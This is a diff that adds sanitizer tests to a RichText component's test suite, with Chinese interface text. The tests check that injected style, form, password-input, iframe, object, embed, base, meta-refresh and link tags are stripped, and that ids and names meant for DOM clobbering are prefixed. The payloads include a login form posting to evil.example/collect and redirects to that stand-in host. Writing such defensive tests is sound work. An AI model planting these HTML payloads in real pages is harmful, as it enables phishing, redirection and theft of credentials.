@@ -18,6 +18,34 @@ describe('RichText', () => {
     expect(view.find('a').text()).toBe('点我')
   })
 
+  it.each([
+    ['style', '<style>#app { filter: invert(1) }</style>'],
+    ['form', '<form action="https://evil.example/collect" method="post">登录</form>'],
+    ['input', '<input name="pw" type="password">'],
+    ['button', '<button>登录验证</button>'],
+    ['textarea', '<textarea>原文</textarea>'],
+    ['select', '<select><option>甲</option></select>'],
+    ['iframe', '<iframe src="https://evil.example/"></iframe>'],
+    ['object', '<object data="https://evil.example/x.swf"></object>'],
+    ['embed', '<embed src="https://evil.example/x.swf">'],
+    ['base', '<base href="https://evil.example/">'],
+    ['meta', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
+    ['link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
+  ])('drops a %s element', (tag, payload) => {
+    const view = render({ nodes: `<p>前</p>${payload}<p>后</p>` })
+    expect(view.find(tag).exists()).toBe(false)
+    expect(view.findAll('p').map((p) => p.text())).toEqual(['前', '后'])
+    // nothing of a style sheet is left to show as text
+    expect(view.text()).not.toContain('invert')
+  })
+
+  it('keeps ids and names from becoming page-wide names', () => {
+    const view = render({ nodes: '<p id="__clobbered">甲</p><img name="cookie" src="/a.png"><a id="location" href="https://example.com/">乙</a>' })
+    expect(view.find('p').attributes('id')).toBe('user-content-__clobbered')
+    expect(view.find('img').attributes('name')).toBe('user-content-cookie')
+    expect(view.find('a').attributes('id')).toBe('user-content-location')
+  })
+
   it('keeps ordinary markup and sends links outside the app', () => {
     const view = render({ nodes: '<h3>新手指南</h3><p style="color: red">第<strong>一</strong>步</p><ul><li>转发</li></ul><a href="https://example.com/x">外链</a>' })
     expect(view.find('h3').text()).toBe('新手指南')
